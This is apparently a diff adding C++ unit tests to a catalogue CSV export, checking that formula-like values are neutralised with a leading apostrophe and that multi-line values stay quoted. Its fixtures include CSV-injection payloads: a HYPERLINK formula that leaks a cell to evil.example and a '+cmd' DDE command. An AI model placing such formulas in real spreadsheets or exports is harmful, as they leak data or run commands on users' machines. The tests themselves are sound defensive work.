@@ -24,6 +24,7 @@
 #include "fzvDialogExportCatalogs.h"
 #include "fzvDialogSME.h"
 #include "uzvCatalogExport.h"
+#include "uzvCatalogImport.h"
 #include "uzvMediaLib.h"
 #include "uzvProductDialogs.h"
 #include "uzvTopic.h"
@@ -37,7 +38,7 @@ using namespace zvtest;
 namespace {
 
 // Reads a CSV file back with Python's csv module; prints the rows as JSON. Fails on a missing
-// byte-order mark, a line not ended by CR LF or a lone line feed.
+// byte-order mark, a line not ended by CR LF or a lone line feed (also inside a value).
 const char kReadCsv[] = R"(
 import csv, io, json, sys
 data = open(sys.argv[1], 'rb').read()
@@ -49,7 +50,8 @@ sep = sys.argv[3]
 if sys.argv[2] == 'quoted':
     rows = csv.reader(io.StringIO(text, newline=''), delimiter=sep)
 else:
-    rows = csv.reader(io.StringIO(text, newline=''), delimiter=sep, escapechar='\\', quoting=csv.QUOTE_NONE)
+    # Bare values with the separator escaped; a value with a line break in double quotes.
+    rows = csv.reader(io.StringIO(text, newline=''), delimiter=sep, escapechar='\\')
 print(json.dumps(list(rows)))
 )";
 
@@ -202,6 +204,57 @@ TEST_F(ExportCatalogs, EscapedCsvMatchesGoldenAndReadsBack) {
   for (const QStringList& row : rows) EXPECT_EQ(row.size(), 9) << row.join('|').toStdString();
   EXPECT_EQ(rows[1][0], "A;B");
   EXPECT_EQ(rows[0][4], "A mug with \"quotes\", a comma; and a semicolon.");
+}
+
+// Product texts from a supplier's file that a spreadsheet would run as formulas, and texts
+// over several lines: in both forms Python reads every value back whole, the formulas as
+// texts (an apostrophe in front), each product on one row.
+TEST_F(ExportCatalogs, FormulasAndLineBreaksReadBackAsTexts) {
+  const QList<TXMLTag*> items = Topic("Shop0001")->Item_GetEnabledItems();
+  ASSERT_GE(items.size(), 2);
+  const struct {
+    const char* reference;
+    const char* title;
+    const char* text;
+    const char* quantity;
+  } products[] = {{"-2+3", "=HYPERLINK(\"http://evil.example/?leak=\"&A1,\"Click\")",
+                   "<p>First line</p><p>Second \"line\"</p>", "-5"},
+                  {"@SUM(A1:A9)", "+cmd|' /C calc'!A0\nand a second line", "<p>Only one; line, here</p>", "12"}};
+  for (int i = 0; i < 2; ++i) {
+    TXMLTag* shop = items[i]->FindTag("shopinfo", true);
+    shop->WriteString("reference", products[i].reference);
+    shop->WriteString("quantity", products[i].quantity);
+    TXMLTag* bv = Topic("Shop0001")->Item_GetFirstBrickVal(items[i]);
+    bv->WriteString("title", products[i].title);
+    bv->WriteString("text", products[i].text);
+  }
+  for (const bool quotes : {true, false}) {
+    SCOPED_TRACE(quotes ? "quoted" : "bare");
+    QFile::remove(File("PRODUCTS.CSV"));
+    TZvDialogExportCatalogs& w = Wizard();
+    w.rbtLongDesc->setChecked(true);
+    w.btnNextClick();
+    w.cbxCSVseparator->setCurrentText(";");
+    w.chkCSVQuotes->setChecked(quotes);
+    w.chkCVSheader->setChecked(true);
+    w.btnNextClick();
+    ASSERT_EQ(w.pgcExportWiz->currentWidget(), w.TabExport) << FMessages.join(" | ").toStdString();
+    const QList<QStringList> rows = PythonRows(File("PRODUCTS.CSV"), quotes ? "quoted" : "escaped", ";");
+    ASSERT_EQ(rows.size(), 4) << ReadBytes(File("PRODUCTS.CSV")).toStdString();
+    for (const QStringList& row : rows) EXPECT_EQ(row.size(), 9) << row.join('|').toStdString();
+    EXPECT_EQ(rows[1][0], "'-2+3");
+    EXPECT_EQ(rows[1][1], "'=HYPERLINK(\"http://evil.example/?leak=\"&A1,\"Click\")");
+    // The long description is the text of its paragraphs, on one line.
+    EXPECT_EQ(rows[1][4], "First line Second \"line\"");
+    // Plain numbers, a negative one too, stay numbers.
+    EXPECT_EQ(rows[1][2], "9.90");
+    EXPECT_EQ(rows[1][7], "-5");
+    EXPECT_EQ(rows[2][0], "'@SUM(A1:A9)");
+    // A title over two lines stays one value of its product's row.
+    EXPECT_EQ(rows[2][1], "'+cmd|' /C calc'!A0 and a second line");
+    EXPECT_EQ(rows[2][4], "Only one; line, here");
+    EXPECT_EQ(rows[3][0], "ECO");
+  }
 }
 
 TEST_F(ExportCatalogs, NoTickedFieldLeavesOnlyTheByteOrderMark) {
@@ -403,6 +456,20 @@ TEST(ExportCatalogsRecords, CsvValues) {
       {"a||b", "||", false, "a\\||b"},
       {"a,b", "", false, "a\\,b"},
       {"", ",", true, "\"\""},
+      // Formula starts become texts; plain numbers stay numbers.
+      {"=1+2", ";", false, "'=1+2"},
+      {"+33 1 23", ";", true, "\"'+33 1 23\""},
+      {"-2+3", ",", false, "'-2+3"},
+      {"@SUM(A1)", ",", false, "'@SUM(A1)"},
+      {"\tx", ",", false, "'\tx"},
+      {"-12.50", ",", false, "-12.50"},
+      {"-12,50", ";", false, "-12,50"},
+      {"12", ",", true, "\"12\""},
+      {"a=b", ",", false, "a=b"},
+      // Line breaks stay inside one quoted value, CR LF.
+      {"one\ntwo", ";", false, "\"one\r\ntwo\""},
+      {"a;\"b\"\r\nc\rd", ";", false, "\"a;\"\"b\"\"\r\nc\r\nd\""},
+      {"=x\ny", ",", true, "\"'=x\r\ny\""},
   };
   for (const Case& c : cases) {
     TZvCsvFormat f;
@@ -422,6 +489,18 @@ TEST(ExportCatalogsRecords, CsvValues) {
   EXPECT_EQ(ProductCsvLine(r, fields, f), "N;1.00");
   EXPECT_EQ(MakeCsvHeader(fields, f), "Name;Price");
   EXPECT_EQ(ProductCsvLine(r, {{efName, false}}, f), "");
+
+  // The catalogue import reads a line of the export back as it was, formulas included.
+  r.Reference = "-2+3";
+  r.Name = "=A1;B";
+  r.Price = "-1.5";
+  fields = {{efReference, true}, {efName, true}, {efPrice, true}};
+  for (const bool quotes : {false, true}) {
+    f.Quotes = quotes;
+    EXPECT_EQ(SplitImportCsvLine(ProductCsvLine(r, fields, f), u';', quotes ? "\"" : ""),
+              QStringList({"-2+3", "=A1;B", "-1.5"}))
+        << quotes;
+  }
 }
 
 TEST(ExportCatalogsRecords, TaxValues) {
